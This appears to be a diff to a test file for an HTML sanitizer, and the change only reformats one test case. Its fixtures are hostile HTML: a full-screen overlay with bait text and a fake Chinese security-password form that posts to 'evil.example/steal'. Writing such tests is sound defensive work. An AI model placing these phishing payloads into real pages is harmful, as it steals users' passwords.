@@ -4,11 +4,7 @@ import { filterStyle, isKeptImage, isKeptLink, sanitizeHtml } from './richText'
 
 describe('sanitizeHtml: hostile server text', () => {
   it.each([
-    [
-      'a full-screen fixed layer',
-      '<div style="position:fixed; inset:0; z-index:9999; background-color:#fff">领取福利</div>',
-      '<div style="background-color: #fff">领取福利</div>',
-    ],
+    ['a full-screen fixed layer', '<div style="position:fixed; inset:0; z-index:9999; background-color:#fff">领取福利</div>', '<div style="background-color: #fff">领取福利</div>'],
     [
       'a fake security-password form posting outside',
       '<form action="https://evil.example/steal" method="post"><p>请输入6位安全密码</p><input name="pw" type="password"><button>确认</button></form><p>正文</p>',
